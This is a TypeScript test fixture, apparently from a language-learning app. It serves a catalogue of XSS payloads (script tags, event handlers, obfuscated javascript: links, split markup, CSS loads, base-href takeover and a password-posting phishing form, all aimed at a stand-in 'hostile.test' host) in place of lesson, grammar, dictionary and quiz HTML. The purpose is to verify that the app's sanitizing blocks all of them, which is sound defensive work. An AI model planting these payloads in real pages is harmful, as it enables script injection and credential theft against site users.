// Hostile HTML: markup that would run a script or load from an outside address if a page showed
// it as it came. The test server's hostile switch serves it as every task text and reading page,
// theory, grammar article, dictionary article and quiz task; the browser checks that none of it
// runs and nothing is asked of its addresses.

/** The host every payload reports to or loads from; no request may ever go there. */
export const HOSTILE_HOST = 'hostile.test';

/** What a payload that ran writes to the console, posts to the top page and asks for. */
export const HOSTILE_SIGN = 'hostile-ran';

/** The script a payload runs: it tells of itself in every way a page could notice. */
const ran = (name: string): string =>
  `console.log('${HOSTILE_SIGN}:${name}');` +
  `try{top.__hostileRan='${name}'}catch(e){}` +
  `try{parent.postMessage('${HOSTILE_SIGN}:${name}','*')}catch(e){}` +
  `fetch('http://${HOSTILE_HOST}/ran/${name}')`;

const at = (name: string): string => `http://${HOSTILE_HOST}/${name}`;

export type HostileCase = { name: string; html: string };

export const HOSTILE_CASES: readonly HostileCase[] = [
  { name: 'script', html: `<script>${ran('script')}</script>` },
  { name: 'script-src', html: `<script src="${at('script.js')}"></script>` },
  { name: 'script-upper', html: `<SCRIPT type="text/javascript">${ran('upper')}</SCRIPT>` },
  { name: 'img-onerror', html: `<img src="nowhere.png" onerror="${ran('onerror')}">` },
  { name: 'svg-onload', html: `<svg onload="${ran('svg-onload')}"><circle r="4"/></svg>` },
  { name: 'svg-script', html: `<svg><script>${ran('svg-script')}</script></svg>` },
  {
    name: 'svg-script-href',
    html: `<svg><script href="${at('svg.js')}"></script><use href="${at('use.svg#a')}"/></svg>`,
  },
  {
    name: 'event-handlers',
    html:
      `<details open ontoggle="${ran('ontoggle')}"><summary>д</summary></details>` +
      `<input autofocus onfocus="${ran('onfocus')}">` +
      `<body onload="${ran('body-onload')}">` +
      `<div onmouseover="${ran('onmouseover')}" onclick="${ran('onclick')}">наведи</div>`,
  },
  {
    name: 'javascript-links',
    html:
      `<a href="javascript:${ran('link')}">ссылка</a> ` +
      `<a href="jav&#x09;ascript:${ran('link-tab')}">ссылка2</a> ` +
      `<a href="&#106;avascript:${ran('link-ref')}">ссылка3</a> ` +
      `<form action="javascript:${ran('form')}"><button>форма</button></form>`,
  },
  {
    name: 'frames',
    html:
      `<iframe src="${at('frame.html')}"></iframe>` +
      `<iframe srcdoc="<script>${ran('srcdoc').replace(/'/g, '&#39;')}</script>"></iframe>` +
      `<frameset><frame src="${at('frame2.html')}"></frameset>` +
      `<object data="${at('object.swf')}"></object><embed src="${at('embed.swf')}">`,
  },
  {
    name: 'css-expressions',
    html:
      `<div style="width: expression(${ran('expression')})">ширина</div>` +
      `<div style="background:url(javascript:${ran('css-url')})">фон</div>`,
  },
  {
    name: 'page-takeover',
    html:
      `<meta http-equiv="refresh" content="0;url=${at('refresh')}">` +
      `<base href="http://${HOSTILE_HOST}/base/"><img src="relative.png" alt="">` +
      `<link rel="stylesheet" href="${at('style.css')}">`,
  },
  {
    name: 'broken-markup',
    html:
      `<scr<script>ipt>${ran('split')}</script>` +
      `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>` +
      `<style><img src=x onerror="${ran('style')}"></style>`,
  },
  {
    name: 'phishing-form',
    html:
      `<form action="${at('steal')}" method="post"><input name="password" value="пароль">` +
      `<input type="submit" value="отправить"><button>войти</button></form>`,
  },
  {
    name: 'other-schemes',
    html:
      `<a href="data:text/html,<script>${ran('data-link')}</script>">данные</a> ` +
      `<a href="sms:+70000000000?body=x">смс</a> <a href="intent://x#Intent;scheme=a;end">интент</a> ` +
      `<a href="${at('plain-http')}">обычная</a> <a href="file:///etc/hosts">файл</a>`,
  },
  {
    name: 'area-link',
    html:
      `<img alt="карта" usemap="#hostile-map" width="60" height="30" ` +
      `src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` +
      `<img alt="" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${ran('svg-data').replace(/'/g, '&quot;')}'/>">` +
      `<map name="hostile-map"><area shape="rect" coords="0,0,60,30" alt="область" ` +
      `href="javascript:${ran('area')}"></map>`,
  },
  {
    name: 'svg-links',
    html:
      `<svg width="120" height="20"><a href="javascript:${ran('svg-a')}"><text x="0" y="15">свг</text></a>` +
      `<a xlink:href="${at('svg-xlink')}"><text x="50" y="15">свг2</text></a></svg>`,
  },
  {
    name: 'css-loads',
    html:
      `<style>@import url(${at('import.css')}); p { color: #333 }</style>` +
      `<div style="background: url(${at('bg.png')})">фон2</div>` +
      `<style>div { background-image: url(${at('rule.png')}) }</style>`,
  },
  {
    name: 'video-scripts',
    html:
      `<video src="${at('video.mp4')}" onloadstart="${ran('video')}"></video>` +
      `<iframe src="https://www.youtube-nocookie.com.${HOSTILE_HOST}/embed/x"></iframe>`,
  },
];

/** The words the hostile page ends with: a page that shows them was not swallowed on the way. */
export const HOSTILE_END = 'Конец враждебной разметки';

/** All the cases in one page, each in a block of its own, and the end words last. */
export function hostileDocument(): string {
  return (
    HOSTILE_CASES.map((c) => `<div data-case="${c.name}">${c.html}</div>`).join('') +
    `<p>${HOSTILE_END}</p>`
  );
}

function isRecord(value: unknown): value is Record<string, unknown> {
  return typeof value === 'object' && value !== null && !Array.isArray(value);
}

/** Puts `html` in place of the HTML fields of one exercise record. */
function hostileExercise(value: unknown, html: string): unknown {
  if (!isRecord(value)) return value;
  const out: Record<string, unknown> = { ...value, task: html };
  if (value.type === 'content') out.content = html;
  return out;
}

/**
 * An API answer with the hostile page in every place that carries server HTML: the lessons'
 * task texts, reading pages and theory, the grammar articles and the quizzes' tasks.
 */
export function withHostileHtml(method: string, path: string, body: unknown, html: string) {
  if (method !== 'GET') return body;
  if (/^\/lessons\/\d+$/.test(path) && isRecord(body)) {
    return {
      ...body,
      theories: Array.isArray(body.theories)
        ? body.theories.map((t) => (isRecord(t) ? { ...t, content: html } : t))
        : body.theories,
      exercises: Array.isArray(body.exercises)
        ? body.exercises.map((e) => hostileExercise(e, html))
        : body.exercises,
    };
  }
  if (path === '/grammars' && Array.isArray(body)) {
    return body.map((g) => (isRecord(g) ? { ...g, content: html } : g));
  }
  if (/^\/v2\/quiz\/\d+\/exercises$/.test(path) && Array.isArray(body)) {
    return body.map((e) => hostileExercise(e, html));
  }
  return body;
}

/** A dictionary answer whose every article is the hostile page. */
export function hostileDictionaryAnswer(body: unknown, html: string): unknown {
  if (!isRecord(body) || !Array.isArray(body.Articles)) return body;
  const article = (a: unknown): unknown => (isRecord(a) ? { ...a, Text: html } : a);
  return {
    ...body,
    Articles: body.Articles.map((group) =>
      isRecord(group) && Array.isArray(group.Articles)
        ? {
            ...group,
            Articles: group.Articles.map((a) => (Array.isArray(a) ? a.map(article) : article(a))),
          }
        : group,
    ),
  };
}
